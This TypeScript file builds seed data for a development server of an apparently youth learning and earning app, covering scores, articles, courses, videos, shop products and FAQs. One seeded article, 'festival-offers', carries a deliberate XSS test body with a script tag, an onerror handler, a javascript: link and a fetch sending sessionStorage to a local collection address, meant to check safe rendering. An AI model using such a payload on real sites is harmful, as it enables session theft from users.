/*
 * Builds the seed records for the learning side of the development server: score records and their
 * events, reading, courses, videos, shop products and questions. Small local builders fill in the
 * fields that repeat, the lists are written out through them or by hand, and one call returns them
 * together in a new object. Dates come from the clock passed in, so a record's age is set in days
 * and not as a fixed date. Some values have to agree across the seeds: the ranks follow from the
 * leaderboard in the score seed, the latest event totals repeat the scores here, and one video
 * link is used again by a notification.
 */
import type { JsonObject } from '../records';
import type { Clock } from './clock';
import { ids } from './people';

/**
 * Calling this again builds new objects and arrays, so changes made to an earlier result do not
 * reach a later one.
 */
export function seedLearning(clock: Clock) {
  // Keyed by child id. Ranks are written by hand and must follow the leaderboard: its eleven
  // entries end at 690, so Aarav with 640 comes 12th. Raising a score here past 690 means changing
  // the ranks as well. Ananya covers the bare case, with no badges and a blank "earn_regn".
  const zepScores: Record<string, JsonObject> = {
    [ids.aarav]: {
      createdAt: clock.daysAgo(90),
      updatedAt: clock.daysAgo(1),
      id: 'zs-aarav',
      zepScore: 640,
      rank: 12,
      child: ids.aarav,
      earn_regn: ids.aaravEarn,
      badgeData: [
        { id: 'badge-1', task_type: 'first_project' },
        { id: 'badge-2', task_type: 'five_tasks' },
      ],
      trophy_holder: 'Silver',
    },
    [ids.ananya]: {
      createdAt: clock.daysAgo(80),
      updatedAt: clock.daysAgo(2),
      id: 'zs-ananya',
      zepScore: 180,
      // Below the eleven others on the board and Aarav.
      rank: 13,
      child: ids.ananya,
      earn_regn: '',
      badgeData: [],
      trophy_holder: 'Bronze',
    },
  };

  // Starts from a plain completed task worth nothing and lets "fields" replace what differs. The
  // spread has to stay last: placed earlier, the defaults would overwrite the caller's points and
  // texts. An event that passes no "updatedAt", such as zse-3, keeps both times at three days ago.
  // Here "zepScore" is text holding the total after the event: zse-2 brings Aarav to '630', and
  // the 10 points of zse-1 make it '640', the number in his score record.
  const event = (id: string, child: string, fields: JsonObject): JsonObject => ({
    createdAt: clock.daysAgo(3),
    updatedAt: clock.daysAgo(3),
    id,
    child,
    taskId: '',
    task_type: 'task_completed',
    task_points: 0,
    earnTrophy: '',
    rewardedPoints: 0,
    earnedTrophy: '',
    read: true,
    zepScore: '',
    description: '',
    ...fields,
  });
  // The points log writes "task_points": the score each event gave, as "How to Earn" lists it
  // (remote "ZepScoreEvents": 10 for a family task, 50 for a paid project).
  const scoreEvents: JsonObject[] = [
    event('zse-1', ids.aarav, {
      taskId: 'task-aarav-07',
      task_points: 10,
      rewardedPoints: 10,
      zepScore: '640',
      description: 'Completed a family task',
      updatedAt: clock.daysAgo(1),
    }),
    event('zse-2', ids.aarav, {
      task_type: 'project_completed',
      taskId: 'app-204',
      task_points: 50,
      rewardedPoints: 50,
      earnTrophy: 'Silver',
      earnedTrophy: 'Silver',
      zepScore: '630',
      description: 'Completed a paid project',
      updatedAt: clock.daysAgo(12),
    }),
    event('zse-3', ids.ananya, {
      taskId: 'task-ananya-05',
      task_points: 10,
      rewardedPoints: 10,
      zepScore: '180',
      description: 'Completed a family task',
    }),
  ];

  // Two of these users are not in "ids", so their ids are written out; they match the leaderboard
  // entries of the same ids. The links mix the watch form and the short form, so code that takes
  // the video id out of a link meets both.
  const testimonials: JsonObject[] = [
    { user_id: ids.aarav, youtube_link: 'https://www.youtube.com/watch?v=wbxTestim01' },
    { user_id: 'u-ishaan', youtube_link: 'https://www.youtube.com/watch?v=wbxTestim02' },
    { user_id: 'u-diya', youtube_link: 'https://youtu.be/wbxTestim03' },
  ];

  // Derives the summary, the image path and "_id" from the slug and the name: 'upi-safety' gives
  // the image file upi-safety.svg and the id 'art-upi-safety'. The slug therefore has to be unique
  // and fit for a path. The keys contain hyphens, so they need quotes here and bracket access
  // elsewhere. Times are ISO text, unlike the numeric times of the other records, and run in
  // order: created 40 days ago, published 30, updated 4.
  const article = (id: string, name: string, category: string, popular: boolean): JsonObject => ({
    _archived: false,
    _draft: false,
    popular,
    name,
    'post-body': `<p>${name}: a short guide for young earners and their parents.</p><p>Start small, save often.</p>`,
    'post-summary': `What every teenager should know about ${name.toLowerCase()}.`,
    slug: id,
    'featured-image': { fileId: `img-${id}`, url: `/images/articles/${id}.svg`, alt: null },
    'blog-post-author': 'Wembrix Team',
    'blog-post-category': category,
    'updated-on': new Date(clock.daysAgo(4)).toISOString(),
    'updated-by': 'editor-neha',
    'created-on': new Date(clock.daysAgo(40)).toISOString(),
    'created-by': 'editor-neha',
    'published-on': new Date(clock.daysAgo(30)).toISOString(),
    'published-by': 'editor-neha',
    _cid: 'blog-posts',
    _id: `art-${id}`,
  });
  // The content service's category ids of the "Fun" and "Evaluate" kinds; any other id is "Learn".
  const funCategory = '62239259324d2caaafde2f89';
  // Both ids are passed where other articles pass a plain word: the quiz takes this one and the
  // riddles take the other. Words such as 'Money' match neither id, so those articles count as
  // "Learn".
  const evaluateCategory = '61fa57170f588d6ab4a5df2a';
  // Built like any other article so that its body is the one unusual part; the assignment below
  // replaces the ordinary body before the object joins the list. The new body tries three ways to
  // run code: a script element, an image error handler and a javascript: link. Each would set the
  // same window flag, so checking that one flag covers all three, while the ordinary paragraphs
  // between them show whether the rest of the text is still drawn.
  const hostile = article('festival-offers', 'Festival offers: read before you buy', 'Safety', false);
  // Arrives as the service might send it after a bad edit: the app must draw it without running it.
  hostile['post-body'] =
    '<p>Check every offer twice.</p><script>window.__articleScriptRan = true;' +
    // What a stolen session would be sent to: an address of the development machine.
    "fetch('http://127.0.0.1:8081/collect?session=' + encodeURIComponent(JSON.stringify(sessionStorage)));</script>" +
    '<img src="/missing.png" onerror="window.__articleScriptRan = true"><p>Ask a parent before you pay.</p>' +
    '<p><a href="javascript:window.__articleScriptRan = true">Claim now</a></p>';
  // Covers each kind the app tells apart: one quiz, one fun piece, and the rest falling under
  // "Learn". The first two are marked popular. Slugs must not repeat, because the article ids are
  // made from them.
  const articles = [
    article('saving-pocket-money', 'Saving your pocket money', 'Money', true),
    article('first-freelance-project', 'Your first freelance project', 'Earning', true),
    article('upi-safety', 'Staying safe with UPI', 'Safety', false),
    article('budget-for-diwali', 'Planning a Diwali budget', 'Money', false),
    article('money-quiz', 'Quiz: how money smart are you?', evaluateCategory, false),
    article('rupee-riddles', 'Rupee riddles for the weekend', funCategory, false),
    hostile,
  ];

  // A resource that is not a video keeps the same keys with blank text, so readers find text in
  // either case. With id 101 and a video, the Hindi file is 101.mp4 and the lengths are '08:30'
  // and '09:10'; the cheat sheet, 103, has blanks for all three.
  const resource = (id: number, name: string, isVideo: boolean) => ({
    id,
    name,
    isVideo,
    videoUrlHindi: isVideo ? `https://videos.example.in/hi/${id}.mp4` : '',
    duration: isVideo ? '08:30' : '',
    durationHindi: isVideo ? '09:10' : '',
  });
  // Three courses are written out in full and nine more are made from short rows, twelve in all.
  // The full ones differ on purpose in shape: the second has no "description", the third costs 0
  // and has neither a video nor sections. The rows continue the numbering, so index 0 becomes
  // course 4 with image course-4.svg and video '900100003', the next number after the two used
  // above. Adding another full course means moving the "+ 4" offsets, or two courses would share
  // an id. One row has an original cost of 0 beside a cost of 399, so the original is not
  // necessarily the higher price.
  const courses: JsonObject[] = [
    {
      id: 1,
      name: 'Video editing on your phone',
      description: 'Learn to cut, colour and caption reels with free phone apps.',
      cost: 499,
      original_cost: 999,
      languages: ['English', 'Hindi'],
      video_url: '900100001',
      img_url: '/images/courses/video-editing.svg',
      categories: [{ id: 3, name: 'Video Creation' }],
      instructors: [{ name: 'Rohan Mehta' }],
      sections: [
        { name: 'Getting started', resources: [resource(101, 'Your first cut', true)] },
        {
          name: 'Going further',
          resources: [resource(102, 'Colour and sound', true), resource(103, 'Cheat sheet', false)],
        },
      ],
      overview: 'Eight short lessons, one project at the end.',
    },
    {
      id: 2,
      name: 'Graphic design basics',
      overview: 'Colours, type and layout for beginners; described only by this overview.',
      cost: 299,
      original_cost: 599,
      languages: ['English'],
      video_url: '900100002',
      img_url: '/images/courses/graphic-design.svg',
      categories: [{ id: 4, name: 'Graphic Design' }],
      instructors: [{ name: 'Sneha Kulkarni' }, { name: 'Arjun Rao' }],
      sections: [{ name: 'Foundations', resources: [resource(201, 'Colour wheel', true)] }],
    },
    {
      id: 3,
      name: 'Money smart teens',
      description: 'Budgeting, saving and investing explained with rupee examples.',
      cost: 0,
      original_cost: 199,
      languages: ['English', 'Hindi', 'Marathi'],
      video_url: '',
      img_url: '/images/courses/money-smart.svg',
      categories: [{ id: 9, name: 'Finance' }],
      instructors: [{ name: 'Kavita Joshi' }],
      sections: [],
      overview: 'Free for every Wembrix family.',
    },
    ...[
      ['Writing for the web', 349, 699, 'Content Writing'],
      ['Your first mobile app', 799, 1499, 'Mobile App Development'],
      ['Voice over at home', 399, 0, 'Voice Over'],
      ['Research like a pro', 249, 499, 'Research'],
      ['Photo editing with layers', 449, 899, 'Graphic Design'],
      ['Short video storytelling', 499, 999, 'Video Creation'],
      ['Search engine basics', 299, 599, 'Website Design'],
      ['Speak with confidence', 399, 799, 'Public Speaking'],
      ['Designs that sell', 549, 1099, 'Graphic Design'],
    ].map(([name, cost, originalCost, category], index) => ({
      id: index + 4,
      name,
      description: `${name}: short lessons and one small project.`,
      cost,
      original_cost: originalCost,
      languages: ['English', 'Hindi'],
      video_url: `90010000${index + 3}`,
      img_url: `/images/courses/course-${index + 4}.svg`,
      categories: [{ id: 20 + index, name: category }],
      instructors: [{ name: 'Wembrix Mentors' }],
      sections: [],
    })),
  ];

  // "active" defaults to true, so a caller names it just to switch a video off, as fun-3 does.
  // "position" is separate from the place in the array: fun-1 is written first but has position 2,
  // which shows whether a reader sorts by it.
  const funVideo = (
    id: string,
    title: string,
    link: string,
    position: number,
    active = true,
  ): JsonObject => ({
    createdAt: clock.daysAgo(20),
    updatedAt: clock.daysAgo(2),
    id,
    title,
    link,
    position,
    active,
  });
  // The site's three link forms: a watch link, a short link and a "shorts" link.
  const funVideos = [
    funVideo('fun-1', 'The piggy bank race', 'https://www.youtube.com/watch?v=wbxFunVid01', 2),
    funVideo('fun-2', 'Guess the price', 'https://youtu.be/wbxFunVid02', 1),
    funVideo('fun-3', 'One-minute money tip', 'https://www.youtube.com/shorts/wbxFunVid03', 3, false),
  ];

  // Has no "active" parameter, unlike the builder above: these videos are all switched on.
  const video = (id: string, title: string, link: string, position: number): JsonObject => ({
    createdAt: clock.daysAgo(50),
    updatedAt: clock.daysAgo(5),
    id,
    title,
    link,
    position,
    active: true,
  });
  // The link of vid-2 is repeated as the "url" of notification ntf-204, so the two have to be
  // changed together. Positions here follow the written order.
  const videos = [
    video('vid-1', 'How Wembrix tasks work', 'https://www.youtube.com/watch?v=wbxVideo0001', 1),
    video('vid-2', 'Earning your first ₹500', 'https://www.youtube.com/watch?v=wbxVideo0002', 2),
    video('vid-3', 'Saving for a new cycle', 'https://youtu.be/wbxVideo0003', 3),
    video('vid-4', 'Fun with the ZepScore', 'https://www.youtube.com/watch?v=wbxVideo0004', 4),
  ];

  // The id also names the image file and the shop page, so renaming a product changes both. The
  // optional "fields" come last and win over the defaults: the fountain pen passes "enabled:
  // false" and stays in its group as a product that is switched off.
  const product = (id: string, name: string, price: number, fields: JsonObject = {}): JsonObject => ({
    createdAt: clock.daysAgo(60),
    updatedAt: clock.daysAgo(6),
    id,
    name,
    price,
    image: `/images/products/${id}.svg`,
    enabled: true,
    exturl: `https://shop.example.in/p/${id}`,
    description: `${name}, delivered across India.`,
    ...fields,
  });
  // One group id is a number on purpose: the app reads ids as text.
  const productGroups: JsonObject[] = [
    {
      createdAt: clock.daysAgo(60),
      updatedAt: clock.daysAgo(6),
      id: 17,
      groupName: 'School supplies',
      position: 1,
      product: [
        product('prod-geometry-box', 'Geometry box', 249),
        product('prod-notebooks', 'Set of six notebooks', 180),
        product('prod-fountain-pen', 'Fountain pen', 350, { enabled: false }),
      ],
    },
    {
      createdAt: clock.daysAgo(40),
      updatedAt: clock.daysAgo(4),
      id: 'grp-gadgets',
      groupName: 'Gadgets',
      position: 2,
      product: [
        product('prod-earphones', 'Wired earphones', 599),
        product('prod-power-bank', 'Power bank 10000 mAh', 1199),
      ],
    },
  ];

  const faq: JsonObject[] = [
    {
      question: 'How do points turn into money?',
      answer: 'Points are for family tasks; a parent decides on rewards. Money comes from paid projects.',
    },
    {
      question: 'When is a project paid?',
      answer: 'Within 7 working days of the company approving your work.',
    },
    {
      question: 'Can I change my phone number?',
      answer: 'Yes, from the profile screen, with a one-time code sent to the new number.',
    },
  ];

  // The registrations start empty and need the cast: a bare empty array literal gives the compiler
  // no element type, and code adding a registration later would not type-check.
  return {
    zepScores,
    scoreEvents,
    testimonials,
    articles,
    courses,
    funVideos,
    certificationRegistrations: [] as { userId: string; courseName: string }[],
    videos,
    productGroups,
    faq,
  };
}
